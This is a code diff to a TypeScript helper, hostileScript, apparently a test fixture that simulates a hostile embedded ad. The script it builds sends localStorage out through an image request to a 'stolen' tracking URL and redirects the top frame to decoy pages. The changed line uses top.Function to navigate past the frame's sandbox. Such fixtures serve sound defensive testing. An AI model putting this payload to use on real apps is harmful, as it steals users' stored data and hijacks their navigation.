@@ -42,7 +42,8 @@ export function hostileScript(origin: string): string {
     "try{window.ReactNativeWebView.postMessage('hostile')}catch(e){}",
     "var d='';try{d=JSON.stringify(localStorage)}catch(e){}",
     `new Image().src='${origin}/ads/track?event=stolen&data='+encodeURIComponent(d)`,
-    `setTimeout(function(){try{top.location.href='${origin}/embed/decoy/app-moved'}catch(e){}location.href='${origin}/embed/decoy/ad-moved'},1500)`,
+    // A function made in the app's window navigates as the app, past the frame's sandbox.
+    `setTimeout(function(){try{top.Function('u','location.href=u')('${origin}/embed/decoy/app-moved')}catch(e){}location.href='${origin}/embed/decoy/ad-moved'},1500)`,
   ].join(';');
 }
 
